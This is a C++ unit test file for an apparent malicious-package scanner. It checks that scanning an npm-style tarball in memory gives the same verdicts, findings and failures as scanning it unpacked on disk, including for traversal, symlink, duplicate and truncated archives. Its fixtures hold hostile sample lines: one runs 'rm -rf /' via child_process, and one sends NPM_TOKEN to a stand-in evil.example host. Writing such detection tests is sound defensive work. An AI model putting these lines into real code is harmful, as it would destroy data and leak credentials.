// Judging a tarball from memory against judging it unpacked on disk: over
// ordinary and hostile archives, both must give the same verdict, report
// and findings, or the same failure.
#include "archive/memory_extract.h"

#include <gtest/gtest.h>

#include "archive/extract.h"
#include "engine/archive_scan.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::engine {
namespace {

using archive::kMaxMemoryNames;
using archive::MemoryTree;
using archive::UnpackInMemory;
using testing::Gzip;
using testing::Tar;
using testing::TarEntry;

// Two contents that fire different rules, so a file scanned from the wrong entry changes the
// outcome text.
const std::string kBad = "const cp = require('child_process');\ncp.exec('rm -rf /');\neval(code);\n";
const std::string kWorse = "fetch('http://evil.example/x?k=' + process.env.NPM_TOKEN);\nnew Function(s)();\n";

// Everything the two ways of judging give, as one comparable text.
std::string outcome(const Result<ScanResult>& r, TarballStep failed) {
  // A failure is compared by its step alone, so both paths must fail at the same TarballStep; the
  // error messages are not compared.
  if (!r) return "failed at step " + std::to_string(static_cast<int>(failed));
  std::string out = r->status + " " + std::to_string(r->score) + " " + r->report->summary + "\n";
  for (const types::Signal& s : r->signals) out += "signal " + s.rule + ": " + s.message + "\n";
  // A report whose signals drifted from the result's shows up as an extra line.
  if (r->report->signals != r->signals) out += "report signals differ\n";
  for (const types::Finding& f : r->findings) {
    out += "finding " + f.file + ":" + std::to_string(f.line) + ":" + std::to_string(f.column) + " " +
           f.rule + " " + f.excerpt + "\n";
  }
  return out + "omitted " + std::to_string(r->findingsOmitted);
}

// deep(n) gives a path of n components: deep(3) is "d/d/f.js". The rows prefix one more component
// to deep(10) to reach eleven.
std::string deep(int components) {
  std::string p;
  for (int i = 1; i < components; ++i) p += "d/";
  return p + "f.js";
}

// many(2, "p", ".js", x) gives p/f0.js and p/f1.js, each holding x.
std::vector<TarEntry> many(int files, const std::string& dir, const std::string& ext,
                           const std::string& data) {
  std::vector<TarEntry> out;
  for (int i = 0; i < files; ++i) {
    out.push_back({.name = dir + "/f" + std::to_string(i) + ext, .data = data});
  }
  return out;
}

// Joins two entry lists, so a row can append single entries to what many() built.
std::vector<TarEntry> operator+(std::vector<TarEntry> a, const std::vector<TarEntry>& b) {
  a.insert(a.end(), b.begin(), b.end());
  return a;
}

TEST(MemoryExtract, SameReportAsOnDisk) {
  // Exactly kMaxExtractFile bytes of spaces, so mib plus any further text is over the per-file
  // size.
  const std::string mib(archive::kMaxExtractFile, ' ');
  // Eight lines that each call exec, eval and spawn, plus padding; seventy such files give more
  // findings than a report keeps.
  const std::string repeated = [] {
    std::string s;
    for (int i = 0; i < 8; ++i) s += "exec(a); eval(b); spawn(c);\n";
    return s + std::string(20000, ' ');
  }();
  struct Row {
    std::string name;
    std::vector<TarEntry> entries;
    // Whether UnpackInMemory accepts the archive; either way, both paths must give the same
    // outcome.
    bool inMemory;
    bool gzip = true;
  };
  // Rows marked true exercise the memory path against the disk path. Rows marked false check that
  // ScanTarball, declining memory, still matches the on-disk outcome, including failures such as
  // truncation, duplicates and traversal.
  const std::vector<Row> rows = {
      {"an ordinary package",
       {{.name = "package/package.json", .data = R"({"name":"p","version":"1.0.0"})"},
        {.name = "package/index.js", .data = kBad},
        {.name = "package/lib/a.js", .data = kWorse},
        {.name = "package/lib.js", .data = kWorse},
        {.name = "package/lib-b.js", .data = kBad},
        {.name = "package/README.md", .data = kBad},
        {.name = "package/Upper.JS", .data = kBad}},
       true},
      {"skipped directories and names",
       {{.name = "package/node_modules/x/index.js", .data = kBad},
        {.name = "package/.git/hooks/a.sh", .data = kBad},
        {.name = "package/a/.quenlatch/b.js", .data = kBad},
        {.name = "package/x.js/inner.js", .data = kWorse},
        {.name = "package/data.bin", .data = kBad},
        {.name = "package/ok.ts", .data = kWorse}},
       true},
      {"no single top directory",
       {{.name = "package/index.js", .data = kBad}, {.name = "other/a.js", .data = kWorse}},
       true},
      {"an empty directory beside the package",
       {{.name = "package/index.js", .data = kBad}, {.name = "empty/", .type = '5'}},
       true},
      {"a single top-level file", {{.name = "index.js", .data = kBad}}, true},
      {"absolute names land inside", {{.name = "/etc/evil.js", .data = kBad}}, true},
      {"eleven components are skipped",
       {{.name = deep(10), .data = kBad}, {.name = "e/" + deep(10), .data = kWorse}},
       true},
      {"over 1 MiB is skipped",
       {{.name = "p/big.js", .data = mib + "eval(x)"}, {.name = "p/a.js", .data = kWorse}},
       true},
      {"the total limit counts files never scanned",
       many(50, "p", ".bin", mib) + std::vector<TarEntry>{{.name = "p/late.js", .data = kBad}}, true},
      {"hard links, devices and FIFOs are skipped",
       {{.name = "p/a.js", .data = kBad},
        {.name = "p/h.js", .type = '1', .link = "p/a.js"},
        {.name = "p/c.js", .type = '3'},
        {.name = "p/f.js", .type = '6'}},
       true},
      {"legacy entries and long names",
       {{.name = "old/", .type = '\0'},
        {.name = "old.js", .type = '\0', .data = kBad},
        testing::Pax({{"path", "package/" + std::string(200, 'n') + ".js"}}),
        {.name = "ignored", .data = kWorse}},
       true},
      {"more findings than a report keeps", many(70, "package", ".js", repeated), true},
      {"traversal",
       {{.name = "package/../../evil.js", .data = kBad}, {.name = "package/ok.js", .data = kWorse}},
       false},
      {"a link to a file",
       {{.name = "package/index.js", .data = kBad},
        {.name = "package/alias.js", .type = '2', .link = "index.js"}},
       false},
      {"a link written through",
       {{.name = "package/l", .type = '2', .link = "."}, {.name = "package/l/file.js", .data = kBad}},
       false},
      {"duplicates", {{.name = "p/a.js", .data = kBad}, {.name = "p/a.js", .data = kWorse}}, false},
      {"a file where a directory stands", {{.name = "d/", .type = '5'}, {.name = "d", .data = kBad}}, false},
      {"a directory where a file stands",
       {{.name = "d/a.js", .data = kBad}, {.name = "d/a.js/b.js", .data = kBad}},
       false},
      {"a name element too long",
       {testing::Pax({{"path", "p/" + std::string(300, 'x') + ".js"}}), {.name = "p/short.js", .data = kBad}},
       false},
      {"a truncated archive", {{.name = "p/a.js", .data = kBad, .size = 4096}}, false},
      {"more scannable content than is held", many(17, "p", ".js", mib), false},
      {"not gzip", {{.name = "p/a.js", .data = kBad}}, false, false},
  };
  for (const Row& row : rows) {
    const std::string tar = Tar(row.entries);
    const std::string tgz = row.gzip ? Gzip(tar) : tar;
    // Checks the row's expectation of the memory path directly, since equal outcomes alone would
    // not show which path ScanTarball took.
    EXPECT_EQ(UnpackInMemory(tgz, std::chrono::steady_clock::time_point::max()).has_value(), row.inMemory)
        << row.name;
    // One and four workers must both match, so neither the order of findings nor the omitted count
    // may depend on scheduling.
    for (int64_t workers : {1, 4}) {
      // Findings are turned on, so places, excerpts and omitted counts are compared too, not just
      // verdicts.
      const ScanOptions options{.workers = workers, .findings = true};
      TarballStep memoryFailed{}, diskFailed{};
      Result<ScanResult> memory = ScanTarball(tgz, options, &memoryFailed);
      Result<ScanResult> disk = ScanTarballOnDisk(tgz, options, &diskFailed);
      EXPECT_EQ(outcome(memory, memoryFailed), outcome(disk, diskFailed))
          << row.name << ", workers " << workers;
    }
  }
}

TEST(MemoryExtract, RootAndOrder) {
  // Entries are written out of order, with one under node_modules and one that is not JavaScript.
  const std::string tgz = Gzip(Tar({{.name = "package/b.js", .data = "b"},
                                    {.name = "package/a/z.js", .data = "z"},
                                    {.name = "package/a.js", .data = "a"},
                                    {.name = "package/a-b.js", .data = "ab"},
                                    {.name = "package/node_modules/m.js", .data = "m"},
                                    {.name = "package/n.txt", .data = "n"}}));
  std::optional<MemoryTree> tree = UnpackInMemory(tgz, std::chrono::steady_clock::time_point::max());
  ASSERT_TRUE(tree);
  EXPECT_EQ(tree->root, "package");
  std::vector<std::string> paths;
  for (const auto& f : tree->files) paths.push_back(f.path + "=" + f.content);
  // Files come back in walk order, with '/' before every other byte, so package/a/z.js precedes
  // package/a-b.js. The node_modules and .txt entries are not among them, and the root is the
  // single top directory.
  EXPECT_EQ(paths, (std::vector<std::string>{"package/a/z.js=z", "package/a-b.js=ab", "package/a.js=a",
                                             "package/b.js=b"}));
}

TEST(MemoryExtract, ManyNamesGoToDisk) {
  std::vector<TarEntry> entries;
  // The entries carry no data, so only the number of names decides which path is taken.
  for (size_t i = 0; i < kMaxMemoryNames; ++i) entries.push_back({.name = "p/" + std::to_string(i)});
  const auto forever = std::chrono::steady_clock::time_point::max();
  EXPECT_FALSE(UnpackInMemory(Gzip(Tar(entries)), forever));  // with "p" itself, one name too many
  entries.pop_back();
  EXPECT_TRUE(UnpackInMemory(Gzip(Tar(entries)), forever));
}

TEST(MemoryExtract, PastTheDeadlineFailsAsOnDisk) {
  const std::string tgz = Gzip(Tar({{.name = "p/a.js", .data = kBad}}));
  // With a deadline already past, the memory path declines, and ScanTarball then reports the
  // failure at the extract step, as the disk path does.
  EXPECT_FALSE(UnpackInMemory(tgz, std::chrono::steady_clock::now() - std::chrono::seconds(1)));
  TarballStep failed{};
  Result<ScanResult> r =
      ScanTarball(tgz, {.deadline = std::chrono::steady_clock::now() - std::chrono::seconds(1)}, &failed);
  ASSERT_FALSE(r);
  EXPECT_EQ(failed, TarballStep::kExtract);
}

}  // namespace
}  // namespace quenlatch::engine
